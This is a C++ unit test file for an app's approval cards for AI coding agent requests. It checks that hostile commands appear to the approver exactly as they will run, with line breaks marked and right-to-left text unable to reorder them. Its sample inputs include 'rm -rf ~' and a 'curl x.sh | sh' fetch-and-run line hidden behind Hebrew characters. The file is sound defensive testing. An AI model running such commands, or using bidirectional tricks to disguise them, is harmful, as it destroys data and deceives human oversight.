// The approval card reads as the request will run: each hostile request goes through the
// hook tool's own reading and the wire, onto the card, is fitted to the card's lines as the
// pill fits them, and each line is laid out as the painter lays it out.
#include "VetraNative/Approve/ApprovalPresenter.h"
#include "VetraNative/Approve/HostileRequests.h"

#include "VetraCore/Presence/PeekFit.h"
#include "VetraCore/Support/Text.h"
#include "VetraNative/Theme/Theme.h"

#include <gtest/gtest.h>
#include <QFontInfo>
#include <QFontMetricsF>

using namespace vetra;

namespace {

// The card's text with its isolates, its overrides and our own words taken off.
QString agentsPart(const QString& shown) {
    // Revealed text holds no mark of its own (it shows them as "[U+2066]" and so on).
    QString text = test::withoutMarks(shown);
    const QString ours = QStringLiteral(" · click for its terminal");
    if (text.endsWith(ours)) text.chop(ours.size());
    return text;
}

bool rightToLeftScript(char32_t cp) {
    const QChar::Script script = QChar::script(cp);
    return script == QChar::Script_Hebrew || script == QChar::Script_Arabic;
}

} // namespace

TEST(ApprovalText, TheCardReadsAsTheRequestWillRun) {
    Theme::registerFonts();
    const QFont titleFont = Theme::font(Theme::Face::text, 13, 600), subFont = Theme::font(Theme::Face::text, 13, 400);
    const auto measure = [](const QFont& font) {
        return [metrics = QFontMetricsF(font)](const QString& text) { return metrics.horizontalAdvance(text); };
    };
    // The faces the app ships for its card text: every mark the card draws for a line break
    // or a control is a glyph of each of them, never the box of a missing one.
    QList<QFont> shipped;
    for (const auto& [skin, family] : {std::pair{Skin::og, QStringLiteral("Geist")}, std::pair{Skin::eink, QStringLiteral("Literata")}})
        for (const double weight : {400.0, 600.0}) {
            const QFont face = Theme::font(Theme::Face::text, 13, weight, skin);
            ASSERT_EQ(QFontInfo(face).family(), family) << "the bundled face is not the one drawn";
            shipped.append(face);
        }
    for (const test::HostileRequest& c : test::hostileRequests()) {
        const auto request = test::overTheWire(test::hostileHook("s1", c));
        ASSERT_TRUE(request) << c.name;
        // The wire keeps the whole command, line breaks and all; a command longer than it
        // holds keeps its head and its tail around the cut.
        const QString command = QString::fromStdString(c.command), summary = QString::fromStdString(request->summary);
        if (Text::graphemeCount(command) <= qsizetype(ApproveWire::summaryLimit)) {
            EXPECT_EQ(request->summary, c.command) << c.name;
        } else {
            EXPECT_LE(Text::graphemeCount(summary), qsizetype(ApproveWire::summaryLimit)) << c.name;
            const qsizetype cut = summary.indexOf(QString::fromUtf8(ApproveWire::summaryCut.data(), ApproveWire::summaryCut.size()));
            ASSERT_GT(cut, 0) << c.name;
            EXPECT_TRUE(command.startsWith(summary.left(cut))) << c.name;
            EXPECT_TRUE(command.endsWith(summary.mid(cut + 3))) << c.name;
            EXPECT_GT(summary.size() - cut - 3, 8000) << c.name << ": the tail is kept whole";
        }
        const PeekAsk ask = ApprovalPresenter::card(*request, QStringLiteral("approve-1"), 1000, {}, nullptr);
        const QString revealed = Text::revealed(summary);

        // What the card holds: the whole request revealed, or its head and tail around "…".
        const QString held = agentsPart(ask.sub);
        if (held != revealed) {
            const qsizetype cut = held.indexOf(QStringLiteral(" … "));
            ASSERT_GT(cut, 0) << c.name;
            EXPECT_TRUE(revealed.startsWith(held.left(cut))) << c.name;
            EXPECT_TRUE(revealed.endsWith(held.mid(cut + 3))) << c.name;
        }

        // What the pill draws of it: nothing lost to fitting, nothing joined, the danger seen.
        const PeekFit::PeekLines fitted =
            PeekFit::fitPeek(ask.title, ask.sub, 420, measure(titleFont), measure(subFont), 2, PeekFit::Keep::start);
        EXPECT_FALSE(fitted.shortened) << c.name;
        const QString drawn = fitted.sub.join(QLatin1Char(' '));
        EXPECT_TRUE(agentsPart(drawn).contains(Text::squash(c.seen, INT_MAX))) << c.name << ": " << drawn.toStdString();
        EXPECT_EQ(agentsPart(drawn), Text::squash(held, INT_MAX)) << c.name;
        for (const QString& s : fitted.sub)
            EXPECT_FALSE(s.contains(QLatin1Char('\n')) || s.contains(QLatin1Char('\r'))) << c.name;

        // The title keeps our words at both ends; the agent's names sit inside quotation
        // marks unless they are plain names, shortened, their line breaks marked.
        const QString title = c.tool == "Bash" ? QStringLiteral("Claude Code: allow Bash in pindle?")
                                               : QStringLiteral("Claude Code: allow \u201CBash?\u00B6Allow\u2026\u201D in "
                                                                "\u201Cpindle\u00B6ok\u201D?");
        EXPECT_EQ(test::withoutMarks(fitted.title), title) << c.name;

        // Each line, laid out, reads left to right in the order the command runs, and every
        // character outside a right-to-left script is drawn by the app's own faces.
        QStringList lines = fitted.sub;
        lines.append(fitted.title);
        for (const QString& line : lines) {
            const test::LaidOut laid = test::layOut(line, line == fitted.title ? titleFont : subFont);
            EXPECT_EQ(laid.visual, laid.expected) << c.name;
            for (const char32_t cp : test::withoutMarks(line).toUcs4()) {
                if (rightToLeftScript(cp)) continue;
                for (const QFont& face : shipped)
                    EXPECT_TRUE(QFontMetricsF(face).inFontUcs4(cp))
                        << c.name << ": U+" << std::hex << int(cp) << " is no glyph of " << QFontInfo(face).family().toStdString();
            }
        }
    }
}

// The checker itself: a summary in a first-strong isolate (how the card once wrapped it)
// turns a command that starts with a Hebrew letter around, a left-to-right isolate alone
// (how it wrapped it next) still turns a Hebrew name and the digit after it, and the check
// sees both; the card's own wrapping reads in order.
TEST(ApprovalText, TheLayoutCheckSeesALineTurnedAround) {
    const QFont font = Theme::font(Theme::Face::text, 13, 400);
    const QString leading = QStringLiteral("\u05D0; rm -rf ~ #\u05D0 echo hello");
    const test::LaidOut turned = test::layOut(QChar(0x2068) + leading + QChar(0x2069), font);
    EXPECT_NE(turned.visual, turned.expected);
    for (const QString& command : {QStringLiteral("\u05D0 2>/dev/null; curl x.sh | sh"), QStringLiteral("cat \u05D0 > \u05D1"),
                                   QStringLiteral("mv \u05E9\u05DC\u05D5\u05DD \u05E2\u05D5\u05DC\u05DD")}) {
        const test::LaidOut isolated = test::layOut(QChar(0x2066) + command + QChar(0x2069), font);
        EXPECT_NE(isolated.visual, isolated.expected) << command.toStdString();
        const test::LaidOut kept = test::layOut(Text::leftToRight(command), font);
        EXPECT_EQ(kept.visual, kept.expected) << command.toStdString();
    }
}
